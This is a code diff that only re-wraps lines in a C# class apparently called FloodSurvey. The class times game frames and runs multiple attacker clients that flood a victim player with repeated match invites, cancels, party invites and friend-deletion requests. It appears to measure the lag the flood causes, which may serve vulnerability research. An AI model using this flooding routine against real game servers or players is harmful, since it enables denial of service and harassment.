@@ -45,13 +45,15 @@ static class FloodSurvey
             if (taken < Frame) Thread.Sleep(Frame - taken);
         }
         times.Sort();
-        Console.WriteLine($"{when}: {times.Average():0.00} ms a frame, 90 of 100 in {times[Frames * 9 / 10]:0.00}, the longest {times[^1]:0.0}; "
+        Console.WriteLine(
+            $"{when}: {times.Average():0.00} ms a frame, 90 of 100 in {times[Frames * 9 / 10]:0.00}, the longest {times[^1]:0.0}; "
             + $"{times.Count(static time => time > Frame.TotalMilliseconds)} of {Frames} last too long");
     }
 
     /// <summary>The attackers, until somebody ends them.</summary>
     public static Task Attack(string web, string victim) =>
-        Task.WhenAll(Enumerable.Range(FirstAttacker, Attackers).Select(number => Attack(new Uri(web), number, long.Parse(victim, CultureInfo.InvariantCulture))));
+        Task.WhenAll(Enumerable.Range(FirstAttacker, Attackers)
+            .Select(number => Attack(new Uri(web), number, long.Parse(victim, CultureInfo.InvariantCulture))));
 
     static async Task Attack(Uri web, int number, long victim)
     {
@@ -65,7 +67,8 @@ static class FloodSurvey
         });
         while (!listening.IsCompleted)
         {
-            await attacker.Send(new sGAME_REQ_FRIENDLY_MODE_INVITE { friendVexakey = victim, gameMode = eMULTI_GAME_MODE.MULTI_GAME_MODE_FRIENDLY_MATCH });
+            await attacker.Send(
+                new sGAME_REQ_FRIENDLY_MODE_INVITE { friendVexakey = victim, gameMode = eMULTI_GAME_MODE.MULTI_GAME_MODE_FRIENDLY_MATCH });
             await attacker.Send(new sGAME_REQ_FRIENDLY_MODE_INVITE_CANCEL());
             await attacker.Send(new sGAME_REQ_PARTY_INVITE { targetVexaKey = victim });
             await attacker.Send(new sGAME_REQ_FRIEND_ONESIDE_DELETE { deleteFriendVexaKey = victim });
